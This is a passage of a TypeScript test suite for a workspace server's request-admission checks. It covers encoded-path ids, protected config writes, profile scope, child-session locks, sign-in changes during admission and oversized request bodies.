    // segments, and the path would no longer match its route's row and the checks that go with it.
    const cases: Array<[string, string, unknown]> = [
      ["PATCH", "/workspace/rem_peer%2Fx/config", { opencode: { provider: { anthropic: {} } } }],
      ["PUT", "/workspace/rem_peer%2Fx/permissions/mode", { mode: "run-everything" }],
      ["POST", "/workspace/rem_peer%2Fx/files/content", { path: "opencode.json", content: "{}" }],
      ["POST", "/w/rem_peer%2Fx/runtime/upgrade", {}],
    ];
    for (const [method, path, body] of cases) {
      const plain = path.replace("rem_peer%2Fx", "ws_1");
      // The expected code is taken from the same call with a simple id, so the test states that
      // both ids are treated alike without fixing which code each route gives.
      const expected = await outcome(m.service.admitRequest(request(method, JSON.stringify(body)), plain));
      // Guards the comparison below: if the simple id were admitted, two equal results of "ok"
      // would prove nothing about the checks.
      assert.notEqual(expected, "ok", plain);
      assert.equal(await outcome(m.service.admitRequest(request(method, JSON.stringify(body)), path)), expected, path);
    }
  });

  test("a file write names its body as the check's input", async () => {
    const m = make();
    // Path and content travel in the body and not in the URL, so the rule that protects
    // "opencode.json" can see the target only if the body becomes the check's input. The same
    // route with "index.html" passes.
    const body = { path: "opencode.json", content: "{}" };
    assert.equal(
      await outcome(m.service.admitRequest(request("PUT", JSON.stringify(body)), "/workspace/ws_1/files/content")),
      "403 vantor_policy_denied",
    );
    assert.equal(await outcome(m.service.admitRequest(request("PUT", JSON.stringify({ path: "index.html" })), "/workspace/ws_1/files/content")), "ok");
  });

  test("reads pass with no checks; a body that is not JSON is a clear refusal", async () => {
    const m = make();
    for (const method of ["GET", "HEAD", "OPTIONS"]) {
      const admission = await m.service.admitRequest(request(method), "/tokens");
      // The same path refuses a POST under this default policy, so the empty list follows from the
      // method and not from the route.
      assert.deepEqual(admission.checks, [], method);
    }
    // A lone opening brace is cut-off JSON. The server's own routes answer it with invalid_json,
    // whereas an unparsable engine prompt gets invalid_request.
    assert.equal(await outcome(m.service.admitRequest(request("PATCH", "{"), "/runtime-config/providers")), "400 invalid_json");
  });
});

describe("workspace scope and fence", () => {
  test("a workspace named in the path is held to the profile scope, through a rem_ alias too", async () => {
    const dir = join(root, `scope-${++serial}`);
    const own = join(dir, "own");
    const sibling = join(dir, "sibling");
    await mkdir(own, { recursive: true });
    await mkdir(sibling);
    const m = make({
      workspaces: [
        { id: "own", path: own, workspaceType: "local" },
        { id: "sib", path: sibling, workspaceType: "local" },
      ],
    });
    // Sets the profile's projects folder to own, which leaves the sibling workspace outside the
    // scope although the config lists both.
    m.service.setProfileProjects(async () => own);
    // Four ways of naming the same workspace. These are reads, which carry no checks, so the
    // refusal shows that the scope is tested apart from them.
    for (const path of ["/workspace/sib/files", "/w/sib/status", "/workspace/rem_sib/files", "/workspaces/sib"]) {
      assert.equal(await outcome(m.service.admitRequest(request("GET"), path)), "403 profile_path_denied", path);
    }
    assert.equal(await outcome(m.service.admitRequest(request("GET"), "/workspace/own/files")), "ok");
  });

  test("one sign-in's admission fails a recheck under a newer sign-in, a child or a now-missing folder", async () => {
    const m = make({ policy: OPEN_POLICY, session: PARENT });
    const admission = await m.service.admitRequest(request("PUT", "{}"), "/env");
    await m.service.recheckAdmission(admission);
    // Same profile and role with just a newer generation: an admission belongs to one sign-in and
    // does not carry over to the next.
    m.setSession({ ...PARENT, generation: 2 });
    assert.equal(await outcome(m.service.recheckAdmission(admission)), "403 profile_session_changed");
    m.setSession(KID);
    // The session has changed here too, but the child lock gives the answer first. Signing out,
    // below, has no such lock and falls back to the changed-session refusal.
    assert.equal(await outcome(m.service.recheckAdmission(admission)), "403 kid_settings_locked");
    m.setSession(null);
    assert.equal(await outcome(m.service.recheckAdmission(admission)), "403 profile_session_changed");
  });

  test("a sign-in landing while admission waits fails the admission itself", async () => {
    // The exclamation mark tells the type checker that the variable is set before use. The Promise
    // executor runs at once, so release is assigned by the time the next statement finishes.
    let release!: () => void;
    const gate = new Promise<void>((resolve) => (release = resolve));
    const m = make({
      source: {
        read: async () => {
          await gate;
          return OPEN_POLICY;
        },
      },
    });
    // Left without await on purpose: the policy read is held until release is called further down,
    // so awaiting here would hang.
    const pending = m.service.admitRequest(request("POST", "{}"), "/tokens");
    m.setSession(PARENT);
    release();
    // The policy that finally arrives would grant the request, so the refusal comes from the
    // sign-in that took place during the wait.
    assert.equal(await outcome(pending), "403 profile_session_changed");
  });

  test("the one-folder rule reads a folder's profile from the storage layout under the profile root of the moment", async () => {
    const profiles = join(root, `profiles-${++serial}`);
    const projects = join(profiles, "f", "kid", "a", "projects");
    // A project that itself holds a "projects" folder: only the layout tells whose projects folder it is in.
    const nested = join(projects, "Game", "projects", "Level");
    const other = join(projects, "Other");
    await mkdir(nested, { recursive: true });
    await mkdir(other);
    // Starts empty and is filled in later; the service sees the change because make hands out this
    // same object.
    const env: Record<string, string> = {};
    const m = make({ workspaces: [{ id: "a", path: other, workspaceType: "local" }], env });
    // Builds a new request per call, as each one's body is consumed by the admission.
    const add = () => m.service.admitRequest(request("POST", JSON.stringify({ folderPath: nested })), "/workspaces/local");
    assert.equal(await outcome(add()), "403 vantor_policy_denied");
    env.VANTOR_PROFILE_ROOT = profiles;
    // Same service, same folder, same workspaces: only the environment differs from the refused
    // call above. The profile root is therefore looked up at the time of the check and must not be
    // cached at construction.
    assert.equal(await outcome(add()), "ok");
  });

  test("the one-folder rule sees the folder asked for and the visible workspaces", async () => {
    const dir = join(root, `one-${++serial}`);
    const first = join(dir, "first");
    const linkTarget = join(dir, "second");
    await mkdir(first, { recursive: true });
    await mkdir(linkTarget);
    await symlink(linkTarget, join(dir, "link"));
    await writeFile(join(dir, "note"), "");
    const m = make({ workspaces: [{ id: "a", path: first, workspaceType: "local" }] });
    const add = (body: string) => m.service.admitRequest(request("POST", body), "/workspaces/local");
    // Spaces around the path are trimmed, and asking for the folder that is already a workspace
    // does not count as a second one.
    assert.equal(await outcome(add(JSON.stringify({ folderPath: ` ${first} ` }))), "ok");
    assert.equal(await outcome(add(JSON.stringify({ folderPath: linkTarget }))), "403 vantor_policy_denied");
    // A body that cannot be parsed names no known folder, so the rule refuses it as it would a
    // second folder, instead of answering with a JSON error.
    assert.equal(await outcome(add("not json")), "403 vantor_policy_denied");
    // A relative folder is resolved against the service's working directory. "first" therefore
    // becomes root/first, which is not the existing workspace of the same name one level deeper.
    const input = await m.service.workspaceInput(request("POST", JSON.stringify({ folderPath: "first" })), "/workspaces/local");
    assert.deepEqual(input, { kind: "local", folderPath: join(root, "first"), existingLocalPaths: [first] });
    // The strict comparison also rejects extra members, so a remote workspace's input carries
    // neither a folder nor the list of local paths.
    assert.deepEqual(await m.service.workspaceInput(request("POST", "{}"), "/workspaces/remote"), { kind: "remote" });
    assert.equal(await readFile(join(dir, "note"), "utf8"), "");
  });
});

// Uses the default policy, under which an unparsable body on "/workspaces/local" gives 403. The
// 413 expected here shows that an oversized body is reported as such and not folded into that
// refusal.
test("a body over the limit is refused as such by every admission that reads it, with the reader handed or its own", async () => {
  const m = make();
  const cases: Array<[string, string, boolean]> = [
    ["POST", "/workspaces/local", false],
    ["POST", "/workspace/a/files/content", false],
    ["PATCH", "/workspace/a/config", false],
    ["POST", "/opencode/session", true],
  ];
  for (const [method, path, engine] of cases) {
    // 2000 letters plus 17 characters of JSON around them make 2017 bytes, above the 1024 handed
    // to the shared reader on the next line.
    const small = request(method, JSON.stringify({ folderPath: "x".repeat(2000) }));
    const handed = shareRequestBody(small, 1024);
    // The reader goes in as the fourth argument, so its own limit is the one that applies to this
    // call.
    assert.equal(await outcome(m.service.admitRequest(small, path, engine, handed.text)), "413 payload_too_large", path);
    // Without a reader of its own the service still stops at the default limit.
    const large = request(method, JSON.stringify({ folderPath: "x".repeat(DEFAULT_JSON_BODY_LIMIT_BYTES) }));
    // The letters alone fill the default limit and the surrounding JSON takes the body 17 bytes
    // past it, so this tests just beyond the boundary.
    assert.equal(await outcome(m.service.admitRequest(large, path, engine)), "413 payload_too_large", path);
  }
});

